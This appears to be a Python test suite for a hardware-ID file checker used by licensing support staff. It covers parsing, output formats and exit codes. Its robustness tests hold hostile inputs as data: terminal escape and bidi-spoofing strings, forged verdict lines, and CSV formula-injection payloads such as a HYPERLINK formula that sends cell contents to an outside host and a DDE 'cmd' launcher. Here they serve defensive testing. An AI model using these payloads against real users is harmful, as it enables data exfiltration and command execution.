#!/usr/bin/env python3
"""mvhwid-check as support staff run it: real folders and files, its exit codes, and its CSV and JSON read
back by Python's own csv and json modules as independent readers.

checker_cli_test.py EXE [RUNNER]   (RUNNER: cmake/wine-run.sh for the Windows build)
"""
import csv
import hashlib
import io
import json
import os
import re
import socket
import subprocess
import sys
import tempfile
import unittest

EXE = os.path.abspath(sys.argv[1])
RUNNER = [os.path.abspath(p) for p in sys.argv[2:3]]
HWID = "ea4bc88470455aa1f583a1398d711ec707d9cb70b2f5164893bb13dd4138fe29"
OTHER = "3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855a"


def export(name="J\u00fcrgen Beispiel", email="juergen@example.com", hwid=HWID, windows="10.0 build 19045"):
    lines = ["Format=MVX-HWID-1", "Product=Nexolink J2534 PassThru", "Name=" + name, "Email=" + email,
             "Phone=+49 30 1234567", "HWID=" + hwid, "Windows=Windows " + windows, "Created=2026-12-07T12:08:40Z"]
    return "".join(line + "\r\n" for line in lines).encode("utf-8")


def report(hwid, guid_digest, computer=None, uuid_digest="1" * 64, states=("read", "read", "read")):
    component = lambda state, digest: {"state": state, "digest": digest}
    return json.dumps({"hwid": hwid, "components": {"GUID": component(states[0], guid_digest),
                                                    "SYSUUID": component(states[1], uuid_digest),
                                                    "CPU": component(states[2], "1" * 64)},
                       "windows": "Windows 10.0 build 19045", "hypervisor": {"present": False, "vendor": None},
                       "system": {"manufacturer": "Example", "product": "Board"}, "computer": computer}).encode()


# Worked out here, apart from the tools: the HWID of a machine that reads none of its values, and the
# digest of the firmware default board UUID that many boards share.
NOTHING_READ = hashlib.sha256(b"GUID=NA;SYSUUID=NA;CPU=NA|QUVRA-T6083-PLMB").hexdigest()
SHARED_UUID = hashlib.sha256(b"03000200-0400-0500-0006-000700080009|MVHWID-COMPONENT-R1").hexdigest()

# The mailbox folder: path -> bytes. Other names are ignored in folders.
MAILBOX = {
    "mail/J\u00fcrgen.mvhwid": export(),
    "mail/Berg, Anna.mvhwid": export(name='Berg, "Anna"', email="anna@example.com"),
    "mail/sub/lf.TXT": export().replace(b"\r\n", b"\n"),
    "mail/sub/deep/cut.txt": export()[:150],
    "mail/notes.doc": b"not looked at",
}


# What must never reach a terminal raw: C0 controls but the line feed, DEL, C1 controls, the bidi and
# invisible formatting characters, and the line and paragraph separators.
FORBIDDEN = re.compile("[\x00-\x09\x0b-\x1f\x7f-\x9f\u061c\u200e\u200f\u2028-\u202e\u2066-\u2069]")

# Values an attacker puts in a file: each would steer the terminal or fake a line if printed raw.
HOSTILE = [
    "\x1b[2J\x1b[H",                    # clear the screen
    "x\x1b[1A\x1b[2Kvalid",             # move up and erase the line above
    "\x1b]0;owned\x07",                 # set the window title
    "\u009b2J",                          # C1 CSI
    "invoice\u202etxt.exe",              # right-to-left override
    "a\u2028b\u2066c\u200fd",            # separators and isolates
]


def defused(text):
    """A CSV cell as a spreadsheet must get it: a formula-looking start behind a quote."""
    return "'" + text if text[:1] in ("=", "+", "-", "@", "\t", "\r") else text


def unix(text):
    """Windows joins a folder and a file with a backslash."""
    return text.replace("\\", "/")


class CheckerCli(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.dir = tempfile.TemporaryDirectory()
        for path, data in MAILBOX.items():
            full = os.path.join(cls.dir.name, path)
            os.makedirs(os.path.dirname(full), exist_ok=True)
            with open(full, "wb") as f:
                f.write(data)

    @classmethod
    def tearDownClass(cls):
        cls.dir.cleanup()

    def run_checker(self, *args, files=None):
        for path, data in (files or {}).items():
            with open(os.path.join(self.dir.name, path), "wb") as f:
                f.write(data)
        env = dict(os.environ, LANG="C.UTF-8")
        done = subprocess.run(RUNNER + [EXE, *args], cwd=self.dir.name, capture_output=True, env=env, timeout=120)
        return done.returncode, done.stdout.decode("utf-8"), done.stderr.decode("utf-8", "replace")

    def test_text_lines_one_per_file_in_name_order(self):
        code, out, err = self.run_checker("mail")
        self.assertEqual(code, 1, err)
        lines = unix(out).splitlines()
        self.assertEqual(len(lines), 4, out)
        self.assertEqual(lines[0], "mail/Berg, Anna.mvhwid: valid: " + HWID)
        self.assertEqual(lines[1], "mail/J\u00fcrgen.mvhwid: valid: " + HWID)
        self.assertEqual(lines[2], "mail/sub/deep/cut.txt:6:27: invalid: the HWID has 21 characters, not 64: cut short")
        self.assertTrue(lines[3].startswith("mail/sub/lf.TXT: readable: " + HWID + " (lines end in LF"), lines[3])
        self.assertEqual(err, "", "no progress line when stderr is not a terminal")

    def test_notes_name_machines_no_licence_can_hold_on_and_keep_the_verdict(self):
        files = {
            "nothing.mvhwid": export(hwid=NOTHING_READ),
            "unread.json": report(OTHER, "2" * 64, "PC-1", states=("placeholder", "missing", "read")),
            "shared.json": report(OTHER, "3" * 64, "PC-2", uuid_digest=SHARED_UUID),
            "shared-only.json": report(OTHER, "4" * 64, "PC-3", uuid_digest=SHARED_UUID,
                                       states=("missing", "read", "read")),
            "fine.json": report(OTHER, "5" * 64, "PC-4"),
            # What the report calls shared, and an older report's "read" of a listed UUID in the other byte order.
            "shared-state.json": report(OTHER, "6" * 64, "PC-5", uuid_digest="7" * 64, states=("read", "shared", "read")),
            "other-order.json": report(OTHER, "8" * 64, "PC-6", uuid_digest=hashlib.sha256(
                b"00020003-0004-0005-0006-000700080009|MVHWID-COMPONENT-R1").hexdigest()),
            "no-email.mvhwid": export(email=""),
        }
        os.makedirs(os.path.join(self.dir.name, "notes"), exist_ok=True)
        files = {os.path.join("notes", name): data for name, data in files.items()}
        code, out, _ = self.run_checker("--json", "notes", files=files)
        self.assertEqual(code, 0)
        rows = {os.path.basename(unix(r["path"])): r for r in map(json.loads, out.splitlines())}
        self.assertEqual({name: r["verdict"] for name, r in rows.items()}, dict.fromkeys(rows, "valid"))
        notes = {name: " ".join(r["notes"]) for name, r in rows.items()}
        self.assertRegex(notes["nothing.mvhwid"], "^no licence can be bound to it: .*reads none of its values")
        self.assertRegex(notes["unread.json"], "^no licence can be bound to it: .*neither its MachineGuid nor")
        self.assertRegex(notes["shared-only.json"], "^no licence can be bound to it: .*firmware default")
        for name in ("shared.json", "shared-state.json", "other-order.json"):
            self.assertRegex(notes[name], "^only an exact licence can be bound to it: .*firmware default")
        self.assertEqual(notes["fine.json"], "")
        # A name alone is enough for a licence.
        self.assertEqual(notes["no-email.mvhwid"], "")
        _, text, _ = self.run_checker("notes/nothing.mvhwid")
        self.assertEqual(unix(text), "notes/nothing.mvhwid: valid: " + NOTHING_READ + "; note: " +
                         rows["nothing.mvhwid"]["notes"][0] + "\n")

    def test_json_lines_carry_the_fixed_names(self):
        code, out, _ = self.run_checker("--json", "mail")
        self.assertEqual(code, 1)
        rows = [json.loads(line) for line in out.splitlines()]
        fields = ["path", "verdict", "product", "name", "email", "phone", "hwid", "windows", "created", "warnings",
                  "computer", "kind", "notes"]
        self.assertEqual([list(r) for r in rows if r["verdict"] != "invalid"], [fields] * 3)
        self.assertEqual((rows[0]["computer"], rows[0]["kind"]), ("Berg, Anna", "export"))
        anna = rows[0]
        self.assertEqual((anna["name"], anna["hwid"], anna["windows"], anna["created"]),
                         ('Berg, "Anna"', HWID, "Windows 10.0 build 19045", "2026-12-07T12:08:40Z"))
        cut = rows[2]
        self.assertEqual(list(cut), ["path", "verdict", "warnings", "error", "computer", "kind", "notes"])
        self.assertEqual((unix(cut["path"]), cut["error"]["line"], cut["error"]["column"]),
                         ("mail/sub/deep/cut.txt", 6, 27))
        self.assertEqual(rows[3]["verdict"], "readable")

    def test_csv_reads_back_as_the_json_says(self):
        _, csv_out, _ = self.run_checker("--csv", "mail")
        _, json_out, _ = self.run_checker("--json", "mail")
        table = list(csv.DictReader(io.StringIO(csv_out, newline=""), strict=True))
        self.assertEqual(list(table[0]), ["path", "verdict", "product", "name", "email", "phone", "hwid", "windows",
                                          "created", "messages", "computer", "kind", "notes"])
        for row, expected in zip(table, (json.loads(line) for line in json_out.splitlines()), strict=True):
            for key in ("path", "verdict", "product", "name", "email", "phone", "hwid", "windows", "created",
                        "computer", "kind"):
                self.assertEqual(row[key], defused(expected.get(key) or ""), key)
            self.assertEqual(row["notes"], "; ".join(expected["notes"]))
            messages = expected["warnings"] + ([expected["error"]["reason"]] if "error" in expected else [])
            for message in messages:
                self.assertIn(message, row["messages"])
        self.assertTrue(csv_out.endswith("\r\n"))

    def test_csv_defuses_formulas_and_keeps_everything_else(self):
        formulas = ['=HYPERLINK("https://x.example/?d="&E3&F3,"Open licence")', "@SUM(1+1)*cmd|' /C calc'!A0",
                    "+49 30 1234567", "-1", "\t=1"]
        files = {"csv/%d.mvhwid" % i: export(name=value, email="f%d@example.com" % i)
                 for i, value in enumerate(formulas + ["Anna = Berg", "'quoted", "J\u00fcrgen"])}
        os.makedirs(os.path.join(self.dir.name, "csv"), exist_ok=True)
        _, out, _ = self.run_checker("--csv", "csv", files=files)
        names = [row["name"] for row in csv.DictReader(io.StringIO(out, newline=""), strict=True)]
        self.assertEqual(names, ["'" + f for f in formulas] + ["Anna = Berg", "'quoted", "J\u00fcrgen"])
        _, out, _ = self.run_checker("--json", "csv")
        self.assertEqual([json.loads(line)["name"] for line in out.splitlines()], formulas +
                         ["Anna = Berg", "'quoted", "J\u00fcrgen"], "JSON keeps the values exact")

    def run_raw(self, *args):
        done = subprocess.run(RUNNER + [EXE, *args], cwd=self.dir.name, capture_output=True, timeout=120)
        return done.returncode, done.stdout, done.stderr

    def assert_inert(self, data, what):
        text = data.decode("utf-8")  # strict: a byte that is not UTF-8 fails here
        self.assertIsNone(FORBIDDEN.search(text), "%s: %r" % (what, text))

    def test_hostile_values_never_reach_the_terminal(self):
        os.makedirs(os.path.join(self.dir.name, "evil"), exist_ok=True)
        files = {}
        for i, value in enumerate(HOSTILE):
            # Two customers per HWID, so that --duplicates prints both.
            files["evil/%d-a.mvhwid" % i] = export(name=value, email=value + "@x", hwid="%064x" % i)
            files["evil/%d-b.mvhwid" % i] = export(name="other", email="o@x", hwid="%064x" % i)
        # File names: Windows allows no control characters in them, Linux allows all but NUL and '/'.
        names = ["evil/\x1b[2Jname\rvalid.mvhwid", "evil/\u202egpj.mvhwid"] if not RUNNER else ["evil/\u202egpj.mvhwid"]
        for name in names:
            files[name] = export()
        for name, data in files.items():
            with open(os.path.join(self.dir.name, name), "wb") as f:
                f.write(data)
        if not RUNNER:
            with open(os.path.join(os.fsencode(self.dir.name), b"evil/b\x80\xff.mvhwid"), "wb") as f:
                f.write(b"junk")
        # Reports whose strings would print a forged verdict line if decoded and shown raw: one in the
        # hints --same shows, one in fields that are refused for their form and named in the error.
        forged = json.loads(report(OTHER, "2" * 64))
        forged["system"]["manufacturer"] = "x\nHWID: same " + HWID + "\n\x1b[1A\u009b2J\u202e"
        with open(os.path.join(self.dir.name, "forged.json"), "w") as f:
            json.dump(forged, f)
        refused = json.loads(report(OTHER, "2" * 64))
        refused["components"]["CPU"]["state"] = "read\nHWID: same\r\x1b[2K"
        with open(os.path.join(self.dir.name, "refused.json"), "w") as f:
            json.dump(refused, f)
        with open(os.path.join(self.dir.name, "honest.json"), "wb") as f:
            f.write(report(HWID, "1" * 64))

        runs = {"text": ["evil"], "duplicates": ["--duplicates", "evil"], "duplicates json": ["--duplicates", "--json", "evil"],
                "same": ["--same", "honest.json", "forged.json"], "same refused": ["--same", "honest.json", "refused.json"],
                "unknown option": ["--\x1b[2J"],
                "missing folder": ["evil/\x1b]0;t\x07/"], "json": ["--json", "evil"]}
        for what, args in runs.items():
            with self.subTest(what=what):
                code, out, err = self.run_raw(*args)
                self.assert_inert(out, what + " stdout")
                self.assert_inert(err, what + " stderr")
                if "json" in what:
                    self.assertTrue(out.isascii(), out)
                    for line in out.splitlines():
                        json.loads(line)
                if what == "same":
                    self.assertEqual(code, 1)
                    self.assertNotIn(b"\nHWID: same", out)
                    self.assertIn(b"\\x0aHWID: same", out)
                if what == "same refused":
                    self.assertEqual(code, 2)
                    self.assertIn(b"unknown state \"read\\x0aHWID: same\\x0d\\x1b[2K\"", err)
                if what == "duplicates":
                    self.assertIn(b"\\x1b[2J\\x1b[H", out)
                if what == "text":
                    self.assertEqual(len(out.splitlines()), len(files) + (0 if RUNNER else 1))
                    self.assertIn(b"\\u202egpj.mvhwid: valid", out)
                    if not RUNNER:
                        self.assertIn(b"evil/\\x1b[2Jname\\x0dvalid.mvhwid: valid", out)
                        self.assertIn(b"evil/b\\x80\\xff.mvhwid: invalid", out)
        # JSON is still exact: the names come back as they were written.
        _, out, _ = self.run_raw("--json", "evil")
        self.assertTrue(set(HOSTILE) <= {json.loads(line).get("name") for line in out.splitlines()})

    @unittest.skipIf(RUNNER, "named pipes, sockets and links of Unix; Wine shows a link as its target")
    def test_only_regular_files_are_read_and_links_in_folders_are_not_followed(self):
        odd = os.path.join(self.dir.name, "odd")
        os.makedirs(odd, exist_ok=True)
        with open(os.path.join(self.dir.name, "other-customer.mvhwid"), "wb") as f:
            f.write(export(name="Other Customer"))
        with open(os.path.join(odd, "good.mvhwid"), "wb") as f:
            f.write(export())
        os.mkfifo(os.path.join(odd, "pipe.mvhwid"))
        os.symlink("pipe.mvhwid", os.path.join(odd, "link-to-pipe.mvhwid"))
        os.symlink("../other-customer.mvhwid", os.path.join(odd, "mine.mvhwid"))
        server = socket.socket(socket.AF_UNIX)
        server.bind(os.path.join(odd, "socket.mvhwid"))
        try:
            for args in (["odd"], ["--duplicates", "odd"]):
                with self.subTest(args=args):
                    code, out, err = self.run_checker(*args)  # would block forever on the pipe
                    self.assertEqual(code, 1)
            code, out, _ = self.run_checker("odd")
            self.assertEqual(out.splitlines(), [
                "odd/good.mvhwid: valid: " + HWID,
                "odd/link-to-pipe.mvhwid: invalid: a link, not followed",
                "odd/mine.mvhwid: invalid: a link, not followed",
                "odd/pipe.mvhwid: invalid: a named pipe, not a file",
                "odd/socket.mvhwid: invalid: a socket, not a file",
            ])
            # Named on the command line, a link is the user's own choice; a pipe is still not read.
            code, out, _ = self.run_checker("odd/mine.mvhwid", "odd/pipe.mvhwid", "/dev/null")
            self.assertEqual(out.splitlines(), [
                "odd/mine.mvhwid: valid: " + HWID,
                "odd/pipe.mvhwid: invalid: a named pipe, not a file",
                "/dev/null: invalid: a device, not a file",
            ])
        finally:
            server.close()

    def test_reads_every_kind_our_tools_write_in_a_folder_and_from_standard_input(self):
        kinds = {
            "kinds/PC-1.mvhwid": export(),
            "kinds/PC-2.report.json": report(OTHER, "2" * 64, computer="PC-2"),
            "kinds/PC-3.report.json": b"\xff\xfe" + report(OTHER, "3" * 64, computer="PC-3").decode().encode("utf-16-le"),
            "kinds/saved as text.txt": b"\xef\xbb\xbf" + report(HWID, "1" * 64, computer="PC-4"),
            "kinds/pasted.txt": ("  " + HWID.upper() + "\r\n").encode(),
            "kinds/mail.txt": b"Hallo,\r\nanbei die Datei.",
            "kinds/picture.txt": b"\x89PNG\r\n\x1a\n\x00\x00\x00\rIHDR",
            "kinds/picture.png": b"\x89PNG\r\n\x1a\n",
        }
        os.makedirs(os.path.join(self.dir.name, "kinds"), exist_ok=True)
        code, out, _ = self.run_checker("--json", "kinds", files=kinds)
        self.assertEqual(code, 1)
        rows = {unix(r["path"]): r for r in map(json.loads, out.splitlines())}
        expected = {  # path: kind, verdict, hwid, computer, a part of the message
            "kinds/PC-1.mvhwid": ("export", "valid", HWID, "PC-1", ""),
            "kinds/PC-2.report.json": ("report", "valid", OTHER, "PC-2", ""),
            "kinds/PC-3.report.json": ("report", "readable", OTHER, "PC-3", "UTF-16"),
            "kinds/saved as text.txt": ("report", "readable", HWID, "PC-4", "byte-order mark"),
            "kinds/pasted.txt": ("hwid", "readable", HWID, None, "upper case"),
            "kinds/mail.txt": (None, "invalid", None, None, 'it starts with "Hallo,\\x0d\\x0aanbei di"'),
            "kinds/picture.txt": (None, "invalid", None, None, 'it starts with "\\x89PNG'),
        }
        self.assertEqual(sorted(rows), sorted(expected))
        for path, (kind, verdict, hwid, computer, message) in expected.items():
            with self.subTest(path=path):
                row = rows[path]
                self.assertEqual((row["kind"], row["verdict"], row.get("hwid"), row["computer"]),
                                 (kind, verdict, hwid, computer))
                messages = row["warnings"] + ([row["error"]["reason"]] if "error" in row else [])
                self.assertIn(message, "|".join(messages))
                if verdict == "invalid":
                    self.assertEqual((row["error"]["line"], row["error"]["column"]), (0, 0))
        done = subprocess.run(RUNNER + [EXE, "-"], input=kinds["kinds/PC-3.report.json"], capture_output=True,
                              timeout=120)
        self.assertEqual(done.returncode, 0, done.stderr)
        self.assertEqual(done.stdout.decode(), "-: readable: %s (a report of PC-3; saved as UTF-16 (converted to UTF-8))\n"
                         % OTHER)

    def test_exit_codes(self):
        cases = [
            (["mail/J\u00fcrgen.mvhwid", "mail/sub/lf.TXT"], 0),
            (["mail/notes.doc"], 1),  # named on the command line: checked whatever its extension
            (["mail/nowhere"], 2),  # the desk's own mistake, its row still written
            (["mail/sub/deep/cut.txt", "mail/nowhere"], 2),
            (["big.txt"], 1),
            (["--csv", "--json", "mail"], 2),
            (["--same", "mail/J\u00fcrgen.mvhwid"], 2),
            ([], 2),
        ]
        with open(os.path.join(self.dir.name, "big.txt"), "wb") as f:
            f.truncate(10 << 20)
        for args, expected in cases:
            with self.subTest(args=args):
                code, out, err = self.run_checker(*args)
                if args == ["big.txt"]:
                    self.assertIn("big.txt: invalid: too large for an .mvhwid file (10240 KiB", out)
                self.assertEqual(code, expected, out + err)
                if expected == 2 and "mail/nowhere" not in args:
                    self.assertEqual(out, "")
                    self.assertEqual(len(err.splitlines()), 1, err)

    def test_same(self):
        files = {"a.mvhwid": export(), "b.txt": export(hwid=OTHER, windows="10.0 build 22631"),
                 "a.json": report(HWID, "1" * 64), "b.json": report(OTHER, "2" * 64)}
        code, out, _ = self.run_checker("--same", "a.mvhwid", "b.txt", files=files)
        self.assertEqual(code, 1)
        self.assertIn("Windows: changed from Windows 10.0 build 19045 to Windows 10.0 build 22631", out)
        code, out, _ = self.run_checker("--same", "a.json", "b.json")
        self.assertEqual(code, 1)
        self.assertIn("GUID: changed (read -> read)", out)
        self.assertIn("SYSUUID: same (read)", out)
        code, out, _ = self.run_checker("--same", "a.json", "mail/J\u00fcrgen.mvhwid")
        self.assertEqual(code, 0, out)
        code, _, err = self.run_checker("--same", "a.json", "gone.json")
        self.assertEqual(code, 2)
        self.assertIn("gone.json", err)

    def test_duplicates_across_customers(self):
        code, out, _ = self.run_checker("--duplicates", "mail/J\u00fcrgen.mvhwid", "mail/Berg, Anna.mvhwid",
                                        "mail/sub/lf.TXT")
        self.assertEqual(code, 0)
        self.assertTrue(out.startswith(HWID + ": 3 files, 2 customers: "), out)

    def test_many_files_no_progress_on_a_pipe(self):
        os.makedirs(os.path.join(self.dir.name, "many"), exist_ok=True)
        code, out, err = self.run_checker(
            "many", files={"many/%04d.mvhwid" % i: export(email="c%d@example.com" % i) for i in range(300)})
        self.assertEqual((code, len(out.splitlines()), err), (0, 300, ""))


if __name__ == "__main__":
    unittest.main(argv=sys.argv[:1], verbosity=2)
